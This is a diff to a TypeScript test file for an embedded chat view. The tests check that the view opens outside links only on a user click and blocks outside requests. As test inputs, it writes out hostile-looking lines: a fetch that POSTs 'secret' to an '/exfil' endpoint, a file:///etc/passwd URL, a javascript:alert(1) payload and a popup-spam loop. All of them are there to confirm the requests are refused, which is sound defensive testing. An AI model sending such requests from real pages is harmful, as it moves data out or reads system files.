@@ -2,6 +2,7 @@
 // replaces itself, a lost renderer, an engine restart, and the view's link and navigation rules.
 import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
+import { createServer } from 'node:http';
 import { join } from 'node:path';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { buildRuntimeFolder } from '../../../standins/engine/build-runtime.ts';
@@ -72,7 +73,7 @@ function chatOn(host: ZorEmbedHost, record: { logs: string[]; opened: string[] }
 }
 
 const hostOf = (url: () => string | null): ZorEmbedHost => ({ currentUrl: url, ensureEmbeddedUrl: async () => url() });
-const inView = (chat: ZorChatView, code: string) => chat.current()!.contents.runScript(code);
+const inView = (chat: ZorChatView, code: string, options: { userGesture?: boolean } = {}) => chat.current()!.contents.runScript(code, options);
 
 describe('the chat view against the engine\'s web child', () => {
   it('loads the page into the view at the bounds, and the page replacing itself before its load counts as loaded', async () => {
@@ -122,16 +123,35 @@ describe('the chat view against the engine\'s web child', () => {
     chat.close({ detachFirst: true });
   });
 
-  it('opens https links outside, ignores http ones, and keeps the view on the engine\'s origin', async () => {
+  it('opens a web address outside only for a click, one per click, never with credentials, and keeps the view on the engine\'s origin', async () => {
     const child = await engine();
     const record = { logs: [] as string[], opened: [] as string[] };
     const chat = chatOn(hostOf(() => child.url), record);
     await chat.show(BOUNDS);
-    const click = (href: string) =>
-      inView(chat, `(() => { const a = document.createElement('a'); a.href = ${JSON.stringify(href)}; a.target = '_blank'; document.body.append(a); a.click(); a.remove(); return true; })()`);
-    await click('https://docs.example/page');
-    await click('http://docs.example/page');
-    await expect.poll(() => record.opened).toEqual(['https://docs.example/page']);
+    const page = (chat.current()!.contents as ChromiumContents).page!;
+    // Each click ends with a marker the page opens on its own, so every request before it has been judged.
+    let marks = 0;
+    const clickOn = async (handler: string) => {
+      marks += 1;
+      const mark = `https://mark.example/${marks}`;
+      await inView(chat, `(() => { document.querySelector('#probe')?.remove(); const b = document.createElement('button'); b.id = 'probe'; b.textContent = 'probe'; b.style.cssText = 'position:fixed;left:0;top:0;width:80px;height:40px;z-index:99999'; b.onclick = () => { ${handler} }; document.body.append(b); return true; })()`);
+      await page.click('#probe');
+      await inView(chat, `(() => { window.open(${JSON.stringify(mark)}); return true; })()`, { userGesture: true });
+      await expect.poll(() => record.opened.at(-1)).toBe(mark);
+      return record.opened.splice(0).slice(0, -1);
+    };
+    const inViewRaw = (code: string) => chat.current()!.contents.runScript(code);
+    // Twenty openings with no click at all.
+    await inViewRaw(`(() => { for (let i = 0; i < 20; i += 1) window.open('https://spam.example/' + i, '_blank'); return true; })()`);
+    expect(await clickOn('')).toEqual([]);
+    expect(await clickOn(`for (let i = 0; i < 20; i += 1) window.open('https://docs.example/' + i, '_blank');`)).toEqual(['https://docs.example/0']);
+    expect(await clickOn(`window.open('https://user:pw@example.com/', '_blank');`)).toEqual([]);
+    expect(await clickOn(`window.open('http://docs.example/plain', '_blank');`)).toEqual(['http://docs.example/plain']);
+    expect(await clickOn(`window.open('file:///etc/passwd', '_blank'); window.open('javascript:alert(1)', '_blank');`)).toEqual([]);
+    const link = `const a = document.createElement('a'); a.href = 'https://docs.example/page'; a.target = '_blank'; document.body.append(a); a.click(); a.remove();`;
+    expect(await clickOn(link)).toEqual(['https://docs.example/page']);
+    // A timer set by a click is no click of its own once the click has opened its one address.
+    expect(await clickOn(`window.open('https://docs.example/first'); setTimeout(() => window.open('https://docs.example/later'), 0);`)).toEqual(['https://docs.example/first']);
     await inView(chat, `location.href = 'https://elsewhere.example/'; true`).catch(() => undefined);
     await new Promise((resolve) => setTimeout(resolve, 300));
     expect(await inView(chat, 'location.origin')).toBe(child.origin);
@@ -141,6 +161,40 @@ describe('the chat view against the engine\'s web child', () => {
   });
 });
 
+
+describe('the chat view\'s requests', () => {
+  it('reach the engine\'s own origin and no other address, another loopback port included', async () => {
+    const hits: string[] = [];
+    const counting = createServer((request, response) => {
+      hits.push(`${request.method} ${request.url}`);
+      response.setHeader('access-control-allow-origin', '*');
+      response.end('counted');
+    });
+    await new Promise<void>((resolve) => counting.listen(0, '127.0.0.1', resolve));
+    const port = (counting.address() as { port: number }).port;
+    try {
+      const child = await engine();
+      const chat = chatOn(hostOf(() => child.url), { logs: [], opened: [] });
+      await chat.show(BOUNDS);
+      const tries = await inView(
+        chat,
+        `Promise.all([
+          fetch('http://127.0.0.1:${port}/exfil?data=secret', { method: 'POST', body: 'secret', mode: 'no-cors' }).then(() => 'reached', () => 'refused'),
+          fetch('http://localhost:${port}/exfil').then(() => 'reached', () => 'refused'),
+          fetch('https://example.com/exfil').then(() => 'reached', () => 'refused'),
+          fetch('/__standin/report').then((r) => r.status, () => 'refused'),
+        ])`,
+      );
+      expect(tries).toEqual(['refused', 'refused', 'refused', 200]);
+      // The server itself is up: only the page's requests never came.
+      expect(await fetch(`http://127.0.0.1:${port}/direct`).then((r) => r.text())).toBe('counted');
+      expect(hits).toEqual(['GET /direct']);
+      chat.close({ detachFirst: true });
+    } finally {
+      await new Promise((resolve) => counting.close(resolve));
+    }
+  });
+});
 
 describe('the engine workspaces of the app\'s projects', () => {
   const created = async (chat: ZorChatView) =>
